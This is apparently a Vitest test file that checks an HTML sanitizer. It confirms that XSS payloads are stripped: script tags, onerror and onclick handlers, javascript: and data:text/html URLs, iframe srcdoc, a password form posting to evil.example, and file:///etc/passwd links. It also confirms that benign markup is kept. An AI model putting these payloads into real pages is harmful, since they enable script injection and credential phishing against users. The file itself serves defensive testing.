/*
 * Checks, by exact text, what sanitizeHtml strips from backend HTML and what it leaves alone. One
 * table pairs each unwanted input with the output expected, the other lists markup that must come
 * back unchanged. The cases share one purifier, which sanitizeHtml builds on its first call and
 * then reuses.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitizeHtml'
import { patchHappyDom } from '../../test/happyDom'

// Runs while the file loads, before any case makes sanitizeHtml build its purifier from window.
patchHappyDom()

describe('sanitizeHtml', () => {
  // Each row is a label, the input and the expected output. A script goes together with its text,
  // while a form, button or select loses only its tags, so the form row still ends in "提交".
  it.each([
    ['a script', '<p>通知</p><script>alert(1)</script>', '<p>通知</p>'],
    [
      'an event handler',
      '<img src="https://p.example/a.png" onerror="alert(1)">',
      '<img src="https://p.example/a.png">',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['a data: page link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['a data: page as a picture', '<img src="data:text/html;base64,PHNjcmlwdD4=">', '<img>'],
    ['a frame', '<p>a</p><iframe srcdoc="<script>alert(1)</script>"></iframe>', '<p>a</p>'],
    [
      'a handler after a removed element',
      '<p>a</p><script>x</script><img src="https://p.example/a.png" onerror="alert(1)">',
      '<p>a</p><img src="https://p.example/a.png">',
    ],
    ['a handler inside an unknown element', '<x-box><b onclick="alert(1)">b</b></x-box>', '<b>b</b>'],
    ['an embedded object', '<object data="https://x.example/f.swf"></object><embed src="x.swf">', ''],
    [
      'a form that posts elsewhere, keeping its text',
      '<form action="https://evil.example/p" method="post"><p>请输入密码</p><input name="pw"><button>提交</button></form>',
      '<p>请输入密码</p>提交',
    ],
    [
      'a button that sends a form elsewhere',
      '<button formaction="https://evil.example">确认</button>',
      '确认',
    ],
    ['a choice and a text box', '<select><option>一</option></select><textarea>二</textarea>', '一二'],
    ['a form address on any element', '<div action="https://evil.example">d</div>', '<div>d</div>'],
    ['a link to a device file', '<a href="file:///etc/passwd">f</a>', '<a>f</a>'],
    ['a device file as a picture', '<img src="file:///etc/passwd">', '<img>'],
    [
      'a script address in a picture set',
      '<img src="https://p.example/a.png" srcset="javascript:x 1x">',
      '<img src="https://p.example/a.png">',
    ],
    [
      'a script address in a vector picture',
      '<svg><image href="javascript:alert(1)"></image></svg>',
      '<svg><image></image></svg>',
    ],
  ])('removes %s', (_label, html, expected) => {
    // The whole string is compared, so a leftover empty tag or a lost harmless attribute fails the
    // case too.
    expect(sanitizeHtml(html)).toBe(expected)
  })

  // Guards against stripping too much. The inline picture matches both DATA_URI and DATA_IMAGE and
  // so passes the purifier's hook, whereas data:text/html in the table above matches only the
  // first.
  it.each([
    [
      'a picture with its style and class',
      '<img class="richImg" style="width: 100%;" src="https://p.example/a.png">',
    ],
    ['styled text', '<p style="color: red; text-align: center;"><span class="em">重要</span></p>'],
    ['an inline picture', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['a web link', '<a href="https://p.example/notice?id=1">详情</a>'],
    ['a link to a page of the app', '<a href="/pages/notice/noticeList">通知</a>'],
    ['a picture of the app', '<img src="/static/common/img/a.png">'],
  ])('keeps %s', (_label, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })
})
